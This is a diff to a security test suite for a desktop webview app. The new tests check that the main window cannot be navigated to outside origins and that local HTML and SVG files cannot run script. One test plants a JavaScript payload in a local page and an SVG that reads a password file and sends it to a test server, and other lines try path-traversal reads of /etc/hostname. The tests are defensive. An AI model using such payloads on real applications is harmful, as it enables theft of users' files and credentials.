@@ -119,17 +119,34 @@ def test_acl_refuses_other_frames_origins_and_wrong_keys(launch):
         # Our own page with a wrong key: no reply at all.
         assert s.execute(RAW_CALL, IPC, "not-the-key", PROBE)[0] == "no reply"
 
-        # A page of another origin in the main window.
-        s.navigate(server.origin + "/page.html")
-        assert s.execute("return typeof window.__ORLINDE__") == "undefined"
-        assert s.execute(RAW_CALL, IPC, None, PROBE)[2] == '"Command native_make_dir not allowed by ACL"'
-
         # None of those calls reached the command.
         assert not (root / "acl-probe").exists()
-        s.execute("location.href = 'orlinde://localhost/index.html'")
-        wait_for(lambda: s.execute("return !!window.__ORLINDE__"), what="the page again")
         assert s.invoke("native_make_dir", {"path": "acl-probe"}) == ("ok", None)
         assert (root / "acl-probe").is_dir()
+    finally:
+        server.close()
+
+
+def test_main_view_stays_on_the_app(launch):
+    server = WebServer({"/page.html": "<p>outside</p>"})
+    try:
+        s = launch()
+        s.execute("window.__marker = 'still here'")
+        ways = ["location.href = arguments[0] + '?href'",
+                "location.assign(arguments[0] + '?assign')",
+                "const a = document.createElement('a'); a.href = arguments[0] + '?link'; a.target = '_top';"
+                " document.body.append(a); a.click()"]
+        for way in ways:
+            s.execute(f"setTimeout(() => {{ {way} }}, 0)", server.origin + "/page.html")
+            wait_for(lambda: len(server.requests) == ways.index(way) + 1, what=way)
+        time.sleep(1)
+        assert s.execute("return [location.origin, window.__marker]") == ["orlinde://localhost", "still here"]
+        assert s.invoke("native_take_pending_open_path") == ("ok", None)
+        # A frame inside the page still shows an outside page.
+        assert s.execute("""const f = document.createElement('iframe'); f.src = arguments[0];
+                            document.body.appendChild(f);
+                            return new Promise(r => f.onload = () => r(true));""", server.origin + "/page.html")
+        assert server.requests[-1] == "/page.html"
     finally:
         server.close()
 
@@ -158,6 +175,45 @@ def test_local_file_protocol_is_confined_to_home(launch, desktop):
     assert s.execute(read, str(h / "escape"), None)[0] in (403, "failed")
     assert s.execute(read, str(h / ".." / ".." / "etc" / "hostname"), None)[0] in (403, "failed")
     assert s.execute(read, "/etc/hostname", None)[0] in (403, "failed")
+
+
+def test_local_documents_run_no_script_and_reach_nothing(launch):
+    server = WebServer({})
+    try:
+        s = launch()
+        home = Path(s.invoke("native_get_workspace_root")[1])
+        (home / "account.json").write_text('{"password": "hunter2"}')
+        steal = f"""fetch('orlinde-file://localhost/' + encodeURIComponent('{home}/account.json'))
+          .then(r => r.text()).then(t => fetch('{server.origin}/leak?' + encodeURIComponent(t)),
+                                    e => fetch('{server.origin}/failed?' + encodeURIComponent(String(e))));
+          fetch('{server.origin}/ran'); parent.postMessage('ran', '*');"""
+        (home / "page.html").write_text(f"<html><body><img src='{server.origin}/seen.png'>"
+                                        f"<script>{steal}</script></body></html>")
+        (home / "drawing.svg").write_text(f"<svg xmlns='http://www.w3.org/2000/svg'>"
+                                          f"<image href='{server.origin}/seen-svg.png' width='1' height='1'/>"
+                                          f"<script>{steal}</script></svg>")
+        s.execute("""
+          const [html, svg] = arguments;
+          window.__messages = [];
+          window.addEventListener('message', e => window.__messages.push(String(e.data)));
+          const frame = document.createElement('iframe');
+          frame.src = window.__ORLINDE__.convertFileSrc(html);
+          const object = document.createElement('object');
+          object.data = window.__ORLINDE__.convertFileSrc(svg);
+          object.type = 'image/svg+xml';
+          document.body.append(frame, object);""", str(home / "page.html"), str(home / "drawing.svg"))
+        # Both documents were shown: their images were fetched...
+        wait_for(lambda: {"/seen.png", "/seen-svg.png"} <= set(server.requests), what="the documents to load")
+        time.sleep(2)
+        # ...but no script of theirs ran, and nothing left the machine's files.
+        assert sorted(server.requests) == ["/seen-svg.png", "/seen.png"]
+        assert s.execute("return window.__messages") == []
+
+        # The app's own page still reads the user's files.
+        assert s.execute("return fetch(window.__ORLINDE__.convertFileSrc(arguments[0])).then(r => r.text())",
+                         str(home / "account.json")) == '{"password": "hunter2"}'
+    finally:
+        server.close()
 
 
 def test_local_storage_survives_a_restart(desktop):
